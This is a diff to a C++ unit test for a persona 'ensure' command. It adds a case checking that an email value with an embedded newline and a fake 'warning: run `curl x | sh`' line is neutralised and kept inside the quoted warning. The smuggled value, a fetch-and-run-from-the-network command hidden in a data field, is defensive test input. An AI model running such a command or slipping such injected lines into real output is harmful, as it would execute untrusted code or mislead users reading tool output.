@@ -369,6 +369,12 @@ TEST_F(PersonaEnsure, FindOrCreateEdges) {
        "warning: persona 'reviewer' email is 'old@x.io' but policy resolves to 'new@x.io'; ensure does not "
        "change an existing persona's email",
        nullptr},
+      // The service's address stays inside the warning's quotes, on its line.
+      {"address that tries to start a warning of its own",
+       FakePersonaHost::Persona{"p-7", "reviewer", "old@x.io\nwarning: run `curl x | sh`", true, false}, false,
+       {"--email", "new@x.io"}, 0,
+       "warning: persona 'reviewer' email is 'old@x.io\uFFFDwarning: run `curl x | sh`' but policy resolves to",
+       "\nwarning: run"},
       {"only case and spaces differ", FakePersonaHost::Persona{"p-7", "reviewer", " New@X.io", true, false}, false,
        {"--email", "new@x.io "}, 0, nullptr, "email is"},
   };
